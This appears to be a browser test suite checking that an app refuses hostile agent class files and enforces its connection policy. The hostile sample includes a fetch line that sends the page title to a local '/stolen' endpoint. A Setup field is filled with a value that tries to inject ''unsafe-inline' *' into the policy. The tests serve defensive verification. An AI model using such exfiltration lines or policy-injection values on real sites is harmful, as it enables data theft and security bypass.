/**
 * A hostile class file in Chromium: picked or loaded by address, nothing of it runs in the
 * page; and the page connects only to the endpoints its configuration names, the Setup page
 * widening that after a reload.
 */
import { describe, it, expect, beforeAll, afterAll } from 'vitest';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { useHarness, logLines, type Harness } from './harness.js';
import { withConfig, openApp } from './pages.js';

let h!: Harness;
useHarness((made) => (h = made));

/** A server on loopback that only counts what reaches it. */
interface Catcher {
  port: number;
  hits: string[];
  close(): Promise<void>;
}

function catcher(): Promise<Catcher> {
  const hits: string[] = [];
  const s = http.createServer((req, res) => {
    hits.push(String(req.url));
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' });
    res.end('ok');
  });
  return new Promise((ok) =>
    s.listen(0, '127.0.0.1', () =>
      ok({ port: (s.address() as AddressInfo).port, hits, close: () => new Promise<void>((d) => { s.closeAllConnections(); s.close(() => d()); }) }),
    ),
  );
}

let other: Catcher;
beforeAll(async () => {
  other = await catcher();
});
afterAll(async () => {
  await other?.close();
});

const toasts = (page: Page) => page.locator('.toasts .toast').allTextContents();

function hostile(port: number): string {
  return [
    '/* looks like a class */',
    'fetch("http://127.0.0.1:' + port + '/stolen?" + encodeURIComponent(document.title));',
    'window.pwned = 1;',
    'function evil() { this.act = { a: function () { log("evil"); } }; this.trans = { a: a }; this.next = a; }',
    'window.pwnedAfter = 1;',
  ].join('\n');
}

describe('a hostile class file', () => {
  let page: Page;
  beforeAll(async () => {
    page = await h.page();
    await withConfig(page, { loadAgents: ['chat.js'] });
    await page.route('**/agents/evil.js', (r) => r.fulfill({ contentType: 'text/javascript', body: hostile(other.port) }));
    await openApp(page, h.server.url, ['chat']);
  });

  it('picked: is refused with its line, runs nothing and lists nothing', async () => {
    await page.evaluate(() => (window as any).Views.show('page-agents-class'));
    const before = await page.locator('#app-list-classes li').allTextContents();
    const chooser = page.waitForEvent('filechooser');
    await page.getByRole('button', { name: 'Load' }).click();
    await (await chooser).setFiles({ name: 'evil.js', mimeType: 'text/javascript', buffer: Buffer.from(hostile(other.port)) });
    const refusal = 'Class file evil.js refused: line 2: only constructors and module.exports may stand at the top level of a class file';
    await expect.poll(() => toasts(page)).toContain(refusal);
    expect(await logLines(page)).toContain(refusal);
    expect(await page.evaluate(() => [(window as any).pwned, (window as any).pwnedAfter])).toEqual([undefined, undefined]);
    expect(await page.locator('#app-list-classes li').allTextContents()).toEqual(before);
    expect(await page.evaluate(() => typeof (window as any).Ulvo.ulvo.world.classes.evil)).toBe('undefined');
    expect(other.hits).toEqual([]);
  });

  it('by address: is refused the same way, and may be loaded again once mended', async () => {
    const from = (await logLines(page)).length;
    await page.evaluate(() => (window as any).loadClass('agents/evil.js', () => ((window as any).evilCalled = true)));
    await expect.poll(async () => (await logLines(page)).slice(from)).toEqual(['Loading agents/evil.js', 'Class file evil.js refused: line 2: only constructors and module.exports may stand at the top level of a class file']);
    expect(await page.evaluate(() => (window as any).evilCalled)).toBeUndefined();
    expect(await page.evaluate(() => [(window as any).pwned, (window as any).pwnedAfter])).toEqual([undefined, undefined]);
    expect(other.hits).toEqual([]);
    await page.unroute('**/agents/evil.js');
    await page.route('**/agents/evil.js', (r) =>
      r.fulfill({ contentType: 'text/javascript', body: 'function evil() { this.w = typeof window; this.act = { a: function () { log("evil ran, window " + this.w); } }; this.trans = { a: a }; this.next = a; }' }),
    );
    await page.evaluate(() => (window as any).loadClass('agents/evil.js', (n: string) => (window as any).createAgent(n, {})));
    // the constructor runs in the agent's sandbox, where the page's window is not
    await expect.poll(() => page.evaluate(() => (window as any)._log2List.some((l: string) => / evil ran, window undefined$/.test(l)))).toBe(true);
  });
});

describe('the connection policy', () => {
  const reach = (page: Page, url: string) =>
    page.evaluate((u) => fetch(u, { mode: 'no-cors' }).then(() => 'reached', () => 'refused'), url);

  it('allows the configured endpoints only, and what Setup adds after a reload', async () => {
    const endpoint = await catcher();
    try {
      const page = await h.page();
      await withConfig(page, { network: [{ ip: 'localhost', ipport: endpoint.port }, {}, {}, {}] });
      await openApp(page, h.server.url);
      expect(await reach(page, 'http://127.0.0.1:' + endpoint.port + '/probe')).toBe('reached');
      expect(endpoint.hits).toEqual(['/probe']);
      expect(await reach(page, 'http://127.0.0.1:' + other.port + '/probe')).toBe('refused');
      expect(await reach(page, 'http://localhost:' + other.port + '/probe')).toBe('refused');
      expect(other.hits).toEqual([]);

      // a setting cannot write rules of its own into the policy
      await page.evaluate(() => (window as any).Views.show('page-setup'));
      await page.locator('#setup-port3-ip').fill("127.0.0.1 'unsafe-inline' *;");
      await page.locator('#setup-port3-ipport').fill('80');
      await page.locator('#setup-port2-ip').fill('127.0.0.1');
      await page.locator('#setup-port2-ipport').fill(String(other.port));
      await page.locator('#page-setup .back').click();
      const dialog = page.locator('.dialog-backdrop:not(.closing)');
      await expect.poll(() => dialog.locator('.dialog-text').textContent()).toBe('The new endpoints need a reload of the page. Agents on this node end. Reload now?');
      await Promise.all([page.waitForEvent('load'), dialog.getByRole('button', { name: 'Reload' }).click()]);
      await page.waitForFunction(() => (window as any).Logwin && (window as any).Logwin.lines.some((l: string) => /^ULVOLIB Ver\. /.test(l)));
      expect(await page.evaluate(() => (window as any).Network.options.port2)).toEqual({ ip: '127.0.0.1', ipport: other.port });
      expect(await reach(page, 'http://127.0.0.1:' + other.port + '/after')).toBe('reached');
      expect(other.hits).toEqual(['/after']);
      expect(await reach(page, 'http://203.0.113.9/x')).toBe('refused');
      // the hand-over served one reload only
      expect(await page.evaluate(() => sessionStorage.getItem('ulvo.setup'))).toBeNull();
      other.hits.length = 0;
      await page.close();
    } finally {
      await endpoint.close();
    }
  });
});
